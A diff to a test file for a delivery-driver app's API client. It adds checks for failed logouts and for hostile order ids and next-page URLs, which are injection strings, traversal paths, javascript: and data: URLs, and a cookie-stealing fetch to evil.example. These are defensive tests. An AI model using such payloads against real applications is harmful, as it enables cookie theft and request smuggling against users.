@@ -11,6 +11,7 @@ import { locator } from '../locator';
 import { NavigationServices, type ScreenContext } from '../navigation_services';
 import { sessionStore } from '../session_store';
 import { showToast } from '../toast_services';
+import { tr } from '../../utils/translation_services';
 import {
   BackendRecorder,
   eventually,
@@ -254,9 +255,23 @@ describe('the expiry check', () => {
     expect(await sessionStore.getString('theToken')).toBe(TOKEN);
   });
 
-  it('a failed logout request leaves the token and the screen', async () => {
+  it('a failed logout request leaves the token and the screen, and tells the driver once', async () => {
     const offline = new ApiServices(await refusedBaseUrl(), 300);
-    await offline.doLogOut(context, { code: 302 });
+    await Promise.all([offline.doLogOut(context, { code: 302 }), offline.doLogOut(context, { code: 302 })]);
+    expect(await sessionStore.getString('theToken')).toBe(TOKEN);
+    expect(navigation.goToReplace).not.toHaveBeenCalled();
+    expect(showToast).toHaveBeenCalledTimes(1);
+    expect(showToast).toHaveBeenCalledWith(tr('network_error'), 'short');
+  });
+
+  it.each([
+    ['refused', () => refusedBaseUrl(), 'network'],
+    ['unanswered', async () => ((backend.respond = () => ({ hang: true })), backend.baseUrl), 'timeout'],
+  ])('a %s manual sign-out names its failure and keeps the driver signed in', async (_what, baseUrl, kind) => {
+    const failed = jest.fn();
+    const observed = new ApiServices(await baseUrl(), 300, { failed, expired: jest.fn() });
+    await expect(observed.doManualLogOut(context)).resolves.toBeUndefined();
+    expect(failed).toHaveBeenCalledWith(kind);
     expect(await sessionStore.getString('theToken')).toBe(TOKEN);
     expect(navigation.goToReplace).not.toHaveBeenCalled();
   });
@@ -278,6 +293,44 @@ describe('addresses', () => {
     ]);
   });
 
+  // Ids come from answers and notifications: whatever they hold stays the one "id" value.
+  const hostileIds = ['15&status=all', '15/../../profile', '15?id=16', '15 16', '../faq', 'javascript:alert(1)', 'http://evil.example/x'];
+  const idCalls: [string, string, (a: ApiServices, id: string) => Promise<unknown>][] = [
+    ['fetchNewOrders', 'driver/order/need-accept', (a, id) => a.fetchNewOrders(context, id)],
+    ['acceptNewOrder', 'driver/order/accept', (a, id) => a.acceptNewOrder(context, id)],
+    ['iAmThere', 'driver/order/arrived', (a, id) => a.iAmThere(context, id)],
+    ['orderOnWay', 'driver/order/on-way', (a, id) => a.orderOnWay(context, id)],
+    ['orderDelivered', 'driver/order/deliver', (a, id) => a.orderDelivered(context, id)],
+    ['doReturnOrder', 'driver/order/return', (a, id) => a.doReturnOrder(context, id)],
+  ];
+
+  it.each(idCalls)('%s keeps any id inside its one query field, on its own path and host', async (_name, path, invoke) => {
+    for (const id of hostileIds) await invoke(api, id);
+    const sent = backend.apiRequests().map((request) => new URL(request.url, backend.origin));
+    expect(sent.map((url) => [url.origin, url.pathname, [...url.searchParams.keys()], url.searchParams.get('id')])).toEqual(
+      hostileIds.map((id) => [backend.origin, `/api/${path}`, ['id'], id]),
+    );
+    expect(backend.apiRequests().every((request) => request.headers.authorization === `Bearer ${TOKEN}`)).toBe(true);
+  });
+
+  it('sends a hostile id of the collect step as one form field, and wallet dates as their own fields', async () => {
+    await api.collectOrder(context, '15&id=16');
+    await api.fetchDayWallet(context, '2021-03-01&date2=x', '2021-03-02/../?a=1');
+    await api.fetchMonthWallet(context, '2021-03 - 2021-03-15&date=x');
+    const [collect, day, month] = backend.apiRequests();
+    expect(formFields(collect)).toEqual([['id', '15&id=16']]);
+    const dayUrl = new URL(day.url, backend.origin);
+    expect([dayUrl.pathname, [...dayUrl.searchParams.entries()]]).toEqual([
+      '/api/driver/wallet',
+      [['date1', '2021-03-01&date2=x'], ['date2', '2021-03-02/../?a=1']],
+    ]);
+    const monthUrl = new URL(month.url, backend.origin);
+    expect([monthUrl.pathname, [...monthUrl.searchParams.entries()]]).toEqual([
+      '/api/driver/wallet-month',
+      [['date', '2021-03 - 2021-03-15&date=x']],
+    ]);
+  });
+
   it('sends both wallet dates empty when none is picked', async () => {
     await api.fetchDayWallet(context, '', '');
     await api.fetchMonthWallet(context, '');
@@ -291,6 +344,10 @@ describe('addresses', () => {
     ['another host', 'http://evil.example/api/driver/order/current?page=2'],
     ['another port', 'http://127.0.0.1:1/api/driver/order/current?page=2'],
     ['a scheme-relative address', '//evil.example/steal'],
+    ['a javascript: address', 'javascript:fetch("http://evil.example/"+document.cookie)'],
+    ['a data: address', 'data:text/html,<script>alert(1)</script>'],
+    ['user info that names another host', 'http://127.0.0.1@evil.example/api/driver/order/current'],
+    ['a backslash host', '\\\\evil.example\\api'],
   ])('refuses a next page on %s and sends nothing', async (_what, nextUrl) => {
     await expect(api.fetchNewOrderListAfterScroll(context, nextUrl)).resolves.toBeUndefined();
     await expect(api.fetchPrevOrdersAfterScroll(context, nextUrl)).resolves.toBeUndefined();
